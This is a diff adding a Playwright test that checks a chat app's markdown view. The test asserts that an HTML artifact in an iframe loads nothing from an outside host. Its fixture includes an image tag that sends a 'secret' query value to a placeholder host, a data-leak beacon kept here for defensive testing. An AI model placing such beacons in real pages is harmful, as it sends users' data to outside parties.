@@ -103,6 +103,35 @@ describe('the markdown view against script injection', () => {
     expect(page.context().pages()).toHaveLength(1);
   });
 
+  it('lets an HTML artifact load nothing from another host inside its frame', async () => {
+    const { page } = bare;
+    // Counted where requests leave the browser: one a policy blocks never gets here.
+    const reached: string[] = [];
+    const elsewhere = 'https://elsewhere.test/**';
+    await page.context().route(elsewhere, (route) => {
+      reached.push(route.request().url());
+      return route.abort();
+    });
+    try {
+      const artifact = [
+        '<brevlin-artifact title="Report" type="text/html">',
+        '```html',
+        '<!doctype html><html><head><link rel="stylesheet" href="https://elsewhere.test/s.css"></head>',
+        '<body style="background:url(https://elsewhere.test/bg.png)"><h1>Report</h1><img src="https://elsewhere.test/leak.png?d=secret">',
+        '<video src="https://elsewhere.test/v.mp4" autoplay></video></body></html>',
+        '```',
+        '</brevlin-artifact>',
+      ].join('\n');
+      await page.evaluate((contents) => (window as unknown as { __chat: { renderMarkdown(c: string[]): void } }).__chat.renderMarkdown(contents), [artifact]);
+      const frame = page.frameLocator('#markdown iframe.artifact-frame');
+      await frame.locator('h1').waitFor();
+      await page.waitForTimeout(500);
+      expect(reached).toEqual([]);
+    } finally {
+      await page.context().unroute(elsewhere);
+    }
+  });
+
   it('sends only https: and mailto: links to the host, and never navigates the page', async () => {
     const { page } = bare;
     await page.evaluate((contents) => (window as unknown as { __chat: { renderMarkdown(c: string[]): void } }).__chat.renderMarkdown(contents), LINKS);
